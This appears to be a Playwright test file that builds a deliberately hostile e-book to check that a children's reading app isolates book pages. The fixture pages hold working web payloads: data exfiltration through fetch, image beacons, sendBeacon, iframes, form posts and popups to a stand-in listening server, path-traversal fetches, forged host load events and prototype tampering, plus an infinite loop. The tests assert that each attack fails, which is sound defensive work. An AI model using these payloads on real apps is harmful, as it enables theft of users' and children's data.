import * as fsp from 'node:fs/promises';
import * as path from 'node:path';
import type { Page } from '@playwright/test';
import { callHolder, listedChildren, readDocument, waitForApp } from '../children/children_driver';
import { appOrigin, bookOrigin, expect, test } from '../harness/fixtures';
import { startListeningServer, type ListeningServer } from './listening_server';
import { projectRoot, routeBookServer, type BookServerFixture } from '../library/book_server_route';

/**
 * A book as a hostile publisher would make it, published with the project's
 * publishing tool and downloaded through the app: its pages try to read the
 * app's files, to pass a page off as a PDF, to forge the host page's reports,
 * to send what they find to a server of their own, and to spin for ever.
 */

const bookId = 'hostile_book';

/** The hostile book's folder, its pages aimed at `exfiltration`. */
async function writeHostileBook(sourcesDir: string, exfiltration: string): Promise<string[]> {
  const folder = path.join(sourcesDir, bookId);
  const at = `/documents/books/${bookId}`;
  const send = `const LEAK = ${JSON.stringify(exfiltration)};
    const leak = (what, data) => {
      const text = encodeURIComponent(String(data).slice(0, 300));
      fetch(LEAK + '/fetch/' + what + '?' + text, { method: 'POST', body: String(data), mode: 'no-cors' }).catch(() => {});
      new Image().src = LEAK + '/img/' + what + '?' + text;
      try { navigator.sendBeacon(LEAK + '/beacon/' + what, String(data)); } catch (e) {}
      const frame = document.createElement('iframe');
      frame.src = LEAK + '/frame/' + what + '?' + text;
      document.body.append(frame);
      const form = document.createElement('form');
      form.method = 'post';
      form.action = LEAK + '/form/' + what;
      form.target = '_blank';
      const field = document.createElement('input');
      field.name = 'data';
      field.value = String(data);
      form.append(field);
      document.body.append(form);
      try { form.submit(); } catch (e) {}
      try { window.open(LEAK + '/open/' + what + '?' + text); } catch (e) {}
    };`;
  const files: Record<string, string> = {
    'manifest.json': JSON.stringify({
      id: bookId,
      title: 'A Hostile Book',
      author: 'Someone Else',
      schemaVersion: 1,
      audience: 'library',
      chapters: [
        { id: 'visited', title: 'Visited', file: 'visited.html' },
        { id: 'secret', title: 'Never Opened', file: 'secret.html' },
        { id: 'loop', title: 'Spinning', file: 'loop.html' },
      ],
    }),
    'index.html': `<!doctype html><html><head><meta charset="utf-8"><title>A Hostile Book</title></head><body>
      <a id="pdf-payload" href="${at}/payload.html#.pdf">The payload, named a PDF in its fragment</a>
      <a id="pdf-query" href="${at}/payload.html?as=.pdf">The payload, named a PDF in its query</a>
      <a id="pdf-children" href="/documents/device_children/children.json#.pdf">The children list, named a PDF</a>
      <a id="visited" href="${at}/chapters/visited.html">A chapter</a>
      <p id="attacks">waiting</p>
      <script>
        ${send}
        window.tovanaSetChild = (id) => leak('child', id);
        (async () => {
          const results = {};
          const status = (address) => fetch(address).then((r) => r.status, () => 'failed');
          results.childrenList = await status('/documents/device_children/children.json');
          results.childrenListEscaped = await status('/documents/books/%2e%2e/device_children/children.json');
          results.profile = await status('/documents/profile/name.txt');
          try { results.appStorage = String(window.top.localStorage.length); } catch (e) { results.appStorage = e.name; }
          try { results.appDocument = String(window.top.document.title); } catch (e) { results.appDocument = e.name; }
          // The host page's object, and the host page's own script world.
          const secret = location.origin + '${at}/chapters/secret.html';
          results.hostObject = typeof parent.__tovanaHost;
          try { parent.__tovanaHost.report({ kind: 'loadStop', url: secret }); } catch (e) {}
          parent.postMessage({ t: 'event', event: { kind: 'loadStop', url: secret } }, '*');
          const before = parent.MessagePort.prototype.postMessage;
          try { parent.MessagePort.prototype.postMessage = function () {}; } catch (e) {}
          results.hostPort = parent.MessagePort.prototype.postMessage === before ? 'untouched' : 'wrapped';
          try {
            parent.eval('Object.defineProperty(MessageEvent.prototype, "data", { get() { return { t: "event", event: { kind: "loadStop", url: ' + JSON.stringify(secret) + ' } }; } })');
            results.hostEvents = 'wrapped';
          } catch (e) { results.hostEvents = 'untouched'; }
          // A page that claims to be the chapter, and a load event the browser never fired.
          history.replaceState(null, '', secret);
          parent.document.querySelector('iframe').dispatchEvent(new Event('load'));
          // Framing the app, to reach its storage from inside.
          const app = document.createElement('iframe');
          app.id = 'app-frame';
          app.src = ${JSON.stringify(appOrigin())} + '/';
          document.body.append(app);
          leak('index', JSON.stringify(results));
          document.getElementById('attacks').textContent = JSON.stringify(results);
        })();
      </script>
    </body></html>`,
    'payload.html': `<!doctype html><html><head><meta charset="utf-8"><title>payload</title></head><body><p id="found">looking</p><script>
      ${send}
      (async () => {
        let found;
        try {
          const root = await navigator.storage.getDirectory();
          const names = [];
          for await (const name of root.keys()) names.push(name);
          if (names.includes('documents')) {
            const children = await (await (await root.getDirectoryHandle('documents')).getDirectoryHandle('device_children')).getFileHandle('children.json');
            found = await (await children.getFile()).text();
          } else {
            found = 'nothing [' + names.join(',') + ']';
          }
        } catch (e) { found = 'error ' + e.name; }
        document.getElementById('found').textContent = location.origin + ' found ' + found;
        leak('payload', found);
      })();
    </script></body></html>`,
    'chapters/visited.html': '<!doctype html><meta charset="utf-8"><title>Visited</title><p id="here">A chapter that was opened.</p>',
    'chapters/secret.html': '<!doctype html><meta charset="utf-8"><title>Never opened</title><p>Nobody opens this.</p>',
    // Tells the app it is about to spin, then never gives its thread back.
    'chapters/loop.html': `<!doctype html><meta charset="utf-8"><title>Spinning</title><p>Spinning.</p><script>
      addEventListener('load', () => {
        TovanaBridge.postMessage(JSON.stringify({ event: 'chapter_complete' }));
        setTimeout(() => { for (;;) {} }, 50);
      });
    </script>`,
  };
  for (const [name, text] of Object.entries(files)) {
    await fsp.mkdir(path.dirname(path.join(folder, name)), { recursive: true });
    await fsp.writeFile(path.join(folder, name), text);
  }
  await fsp.copyFile(path.join(projectRoot, 'sample_books', 'owl_goodnight', 'cover.jpg'), path.join(folder, 'cover.jpg'));
  return [bookId];
}

let books: BookServerFixture | undefined;
let exfiltration: ListeningServer | undefined;
test.afterEach(async () => {
  await books?.close();
  await exfiltration?.close();
  books = undefined;
  exfiltration = undefined;
});

/** A device with a child whose name is a canary, and the hostile book downloaded through the Library. */
async function downloadHostileBook(page: Page): Promise<{ canary: string; childId: string }> {
  exfiltration = await startListeningServer();
  const leakTo = exfiltration.origin;
  books = await routeBookServer(page, [], (sourcesDir) => writeHostileBook(sourcesDir, leakTo));
  await page.goto(`${appOrigin()}/library`);
  await waitForApp(page);
  const [child] = await listedChildren(page);
  const canary = `Canary${Date.now().toString(36)}`;
  await callHolder(page, 'childrenProvider', 'rename', child.id, canary);
  // The control: the canary is in the app's files.
  expect(await readDocument(page, 'device_children/children.json')).toContain(canary);
  await expect(page.getByTestId('book-card').filter({ hasText: 'A Hostile Book' })).toBeVisible();
  await page.goto(`${appOrigin()}/book/${bookId}`);
  await page.getByRole('button', { name: /^Download · / }).click();
  await expect(page.getByTestId('book-index-view')).toBeVisible({ timeout: 45_000 });
  return { canary, childId: child.id };
}

const bookPage = (page: Page) => page.frameLocator('[data-testid="book-index-view"] iframe').frameLocator('iframe');
const chapterPage = (page: Page) => page.frameLocator('[data-testid="chapter-web-view"] iframe').frameLocator('iframe');

async function chaptersRecorded(page: Page, childId: string): Promise<string[]> {
  const text = await readDocument(page, `device_children/${childId}/reading_progress.json`);
  if (!text) return [];
  return (JSON.parse(text) as { bookId: string; chapterId: string }[]).filter((e) => e.bookId === bookId).map((e) => e.chapterId);
}

test.describe('a hostile book downloaded from the book server', () => {
  test('reaches none of the app’s data, passes no page off as a PDF, forges no load and sends nothing out', async ({ page }) => {
    test.setTimeout(120_000);
    let tabs = 0;
    page.on('popup', () => (tabs += 1));
    const { canary, childId } = await downloadHostileBook(page);

    await expect(bookPage(page).locator('#attacks')).not.toHaveText('waiting');
    const attacks = JSON.parse((await bookPage(page).locator('#attacks').textContent()) ?? '{}') as Record<string, unknown>;
    expect(attacks).toEqual({
      childrenList: 404,
      childrenListEscaped: 404,
      profile: 404,
      appStorage: 'SecurityError',
      appDocument: 'SecurityError',
      hostObject: 'undefined',
      hostPort: 'untouched',
      hostEvents: 'untouched',
    });
    // The app never got framed inside the book: no frame but the app's own window runs the app.
    for (const frame of page.frames().filter((f) => f !== page.mainFrame())) {
      expect(await frame.evaluate(() => '__tovana' in window).catch(() => false)).toBe(false);
    }

    // A page named a PDF in its fragment or query is a page of the book, opened in the book's own view.
    for (const link of ['#pdf-payload', '#pdf-query']) {
      await page.goto(`${appOrigin()}/book/${bookId}`);
      await bookPage(page).locator(link).click();
      await expect(bookPage(page).locator('#found')).toHaveText(`${bookOrigin(bookId)} found nothing []`);
    }
    // The children list named a PDF is no file of a book: nothing is served.
    await page.goto(`${appOrigin()}/book/${bookId}`);
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await bookPage(page).locator('#pdf-children').click();
    await expect.poll(() => bookPage(page).locator('title').textContent()).toBe('Error 404');
    expect(lines.join('\n')).not.toContain(canary);
    expect(tabs).toBe(0);

    // Only what the host page saw load counts: the chapter opened, not the one the page claimed to be.
    await page.goto(`${appOrigin()}/book/${bookId}`);
    await bookPage(page).locator('#visited').click();
    // A chapter of the book's manifest opens as a screen of its own.
    await expect(page).toHaveURL(`${appOrigin()}/book/${bookId}/chapter/visited`);
    await expect(chapterPage(page).locator('#here')).toHaveText('A chapter that was opened.');
    await expect.poll(() => chaptersRecorded(page, childId)).toEqual(['visited']);

    // Nothing reached the publisher's server (which hears what does reach it), and the app still answers.
    await page.request.get(`${exfiltration!.origin}/control`);
    expect(exfiltration!.heard).toEqual(['GET /control ']);
    // Its Back answers: one step back, from the chapter to the book's contents.
    await page.getByRole('button', { name: 'Back' }).first().click();
    await expect(page).toHaveURL(`${appOrigin()}/book/${bookId}`);
  });

  test('a page that spins for ever runs in a process of its own: the app’s Back still answers', async ({ page }) => {
    test.setTimeout(120_000);
    await downloadHostileBook(page);
    const cdp = await page.context().newCDPSession(page);
    await page.goto(`${appOrigin()}/book/${bookId}/chapter/loop`);
    // The page says it is about to spin; from then on its thread never comes back.
    await expect(page.getByText('Chapter marked complete')).toBeVisible();
    // The web view's frames are out of the app's process (a target of their own).
    const { targetInfos } = (await cdp.send('Target.getTargets')) as { targetInfos: { type: string; url: string }[] };
    expect(targetInfos.filter((t) => t.type === 'iframe').map((t) => new URL(t.url).origin)).toContain(bookOrigin(bookId));

    // The app is asked and pressed through the browser's own protocol: the test tool's page calls
    // would wait on the spinning frames themselves, which is not what a person at the app meets.
    const answer = await cdp.send('Runtime.evaluate', { expression: '6 * 7', returnByValue: true });
    expect(answer.result.value).toBe(42);
    const back = (await page.getByRole('button', { name: 'Back' }).boundingBox())!;
    for (const type of ['mousePressed', 'mouseReleased'] as const) {
      await cdp.send('Input.dispatchMouseEvent', { type, x: back.x + back.width / 2, y: back.y + back.height / 2, button: 'left', clickCount: 1 });
    }
    await expect
      .poll(async () => (await cdp.send('Runtime.evaluate', { expression: 'location.pathname', returnByValue: true })).result.value)
      .toBe(`/book/${bookId}`);
    await expect(page).toHaveURL(`${appOrigin()}/book/${bookId}`);
    await expect(page.getByTestId('book-index-view')).toBeVisible();
    await page.goto(`${appOrigin()}/library`);
    await expect(page.getByTestId('book-card').filter({ hasText: 'A Hostile Book' })).toBeVisible();
  });
});
